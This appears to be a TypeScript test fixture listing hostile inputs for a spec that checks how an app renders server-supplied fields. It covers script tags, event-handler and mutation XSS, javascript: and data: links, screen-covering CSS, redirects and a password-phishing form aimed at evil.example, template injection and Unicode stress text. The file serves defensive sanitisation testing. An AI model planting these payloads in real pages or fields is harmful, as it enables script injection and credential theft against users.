/**
 * Hostile texts a server field could carry, for HTML fields and plain ones alike. A payload that
 * managed to run would set `window.__pwned`, call `alert`, open a page or leave for
 * evil.example; one that managed to escape would cover the screen or stretch it sideways.
 * Elements a test looks for carry `data-hostile`.
 */
export interface Payload {
  /**
   * The name is a lookup key as well as a label: the spec finds 'javascript: link', 'javascript:
   * address' and 'data: address of an SVG with a script' by it and throws while loading if one of
   * them is gone. Names have to stay unique, because that lookup stops at the first match and a
   * second entry with the same name could never be reached through it.
   */
  name: string;
  text: string;
}

export const EVIL_ORIGIN = 'https://evil.example';

/**
 * Order matters: entry i of a rewritten list carries payload i, and the social-media stage opens
 * entry 0 and expects it to be refused, so the first text must not be a web address. Texts must
 * differ, which the spec checks. The `data-hostile` value decides the treatment: 'link' elements
 * get clicked, 'cover' ones must not surface outside a card, while 'outside' and 'wide' only help
 * to name an element in a report. In the template expression the backslash before `${` keeps it
 * literal; without it the expression would run here, while this list is being built.
 */
export const HOSTILE: readonly Payload[] = [
  { name: 'script tag', text: `<script>window.__pwned = 'script'</script>Olá` },
  {
    name: 'script from a data: address',
    text: `<SCRIPT SRC="data:text/javascript,window.__pwned='script-src'"></SCRIPT>`,
  },
  {
    name: 'image with an error handler',
    text: `<img src="/nada-aqui.png" onerror="window.__pwned = 'onerror'">`,
  },
  {
    name: 'SVG with a load handler',
    text: `<svg onload="window.__pwned = 'svg-onload'"><circle r="4"></circle></svg>`,
  },
  {
    name: 'SVG with a script',
    text: `<svg><script>window.__pwned = 'svg-script'</script><text y="12">svg</text></svg>`,
  },
  {
    name: 'SVG animation calling alert',
    text: `<svg><animate onbegin="alert('svg-animate')" attributeName="x" dur="1s"></animate></svg>`,
  },
  {
    name: 'javascript: link',
    text: `<a data-hostile="link" href="javascript:window.__pwned='js-link'">abrir o link</a>`,
  },
  {
    name: 'javascript: link hidden by a tab and an entity',
    text: `<a data-hostile="link" href="jav&#x09;ascript:alert('js-tab')">ver mais</a>`,
  },
  {
    name: 'data: link',
    text: `<a data-hostile="link" href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">baixar</a>`,
  },
  {
    name: 'SVG link to javascript:',
    text: `<svg><a xlink:href="javascript:alert('svg-link')"><text y="14">svg link</text></a></svg>`,
  },
  {
    name: 'frame with its own document',
    text: `<iframe srcdoc="<script>parent.__pwned='iframe'</script>"></iframe>`,
  },
  {
    name: 'object and embed',
    text: `<object data="javascript:window.__pwned='object'"></object><embed src="javascript:window.__pwned='embed'">`,
  },
  {
    name: 'toggle handler on details',
    text: `<details open ontoggle="window.__pwned = 'ontoggle'"><summary>mais</summary>texto</details>`,
  },
  {
    name: 'mutation through noscript',
    text: `<noscript><p title="</noscript><img src=x onerror=window.__pwned='mxss'>"></noscript>`,
  },
  {
    name: 'mutation through math and style',
    text: `<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned='math'>`,
  },
  {
    name: 'style element hiding the app',
    text: `<style>ion-app, body { display: none !important; }</style>texto`,
  },
  {
    name: 'CSS that covers the screen',
    text: `<div data-hostile="cover" style="position:fixed;inset:0;z-index:2147483647;background:#c00;color:#fff;font-size:40px">COBERTO</div>`,
  },
  {
    name: 'absolute box reaching out of its card',
    text: `<div data-hostile="cover" style="position:absolute;top:-400px;left:-400px;width:3000px;height:3000px;z-index:99999;background:rgba(200,0,0,.6)"></div>`,
  },
  {
    name: 'box scaled far beyond its card',
    text: `<div data-hostile="cover" style="transform:scale(40);background:#c00">x</div>`,
  },
  {
    name: 'refresh to another site',
    text: `<meta http-equiv="refresh" content="0;url=${EVIL_ORIGIN}/refresh">`,
  },
  { name: 'base address of another site', text: `<base href="${EVIL_ORIGIN}/">` },
  {
    name: 'form asking for the password',
    text: `<form action="${EVIL_ORIGIN}/senha"><input name="senha" placeholder="Digite sua senha"><button>Entrar</button></form>`,
  },
  {
    name: 'link to another site opening in this window',
    text: `<a data-hostile="outside" href="${EVIL_ORIGIN}/topo" target="_top">site</a>`,
  },
  {
    name: 'template expression',
    text: `{{constructor.constructor('window.__pwned = "template"')()}} \${window.__pwned='tpl'}`,
  },
  { name: 'javascript: address', text: `javascript:window.__pwned='address'` },
  {
    name: 'data: address of an SVG with a script',
    text: `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="alert('svg-data')"/>`,
  },
  { name: 'a very long word', text: 'Supercalifragilisticoexpialidoso'.repeat(120) },
  {
    name: 'a very long text',
    text: 'Reunião de pais amanhã às 19h na quadra coberta. '.repeat(120),
  },
  {
    name: 'wide table',
    text: `<table><tr>${'<td>coluna&nbsp;larga</td>'.repeat(40)}</tr></table>`,
  },
  { name: 'wide preformatted text', text: `<pre>${'x'.repeat(1500)}</pre>` },
  {
    name: 'huge picture',
    text: `<img data-hostile="wide" src="/blob/007/logo.png" width="4000" height="200" style="width:4000px">`,
  },
  {
    name: 'right-to-left override',
    text: '\u202Egpj.exe\u202C arquivo \u202Bنص باللغة العربية\u202C \u2067isolado\u2069',
  },
  { name: 'emoji and joiners', text: '👨‍👩‍👧‍👦🏳️‍🌈🧑🏽‍🏫👍🏿'.repeat(40) },
  {
    name: 'stacked combining marks',
    text: 'Z' + '\u0336\u0337\u0338\u0335\u034f'.repeat(40) + 'algo',
  },
  {
    name: 'control characters and separators',
    text: 'linha\u2028nova\u2029parágrafo\u0000nulo\u0007sino\u200Bzero\uFEFFbom',
  },
  { name: 'a style value pushing its box far away', text: '0 0 0 -3000px' },
  {
    name: 'markup meant as text',
    text: '<b>negrito</b> &lt;i&gt;itálico&lt;/i&gt; &amp; 1 < 2 > 0',
  },
];

/** Every payload in one text, for a field that holds a single value. */
export const ALL_AT_ONCE = HOSTILE.map((p) => p.text).join(' ');
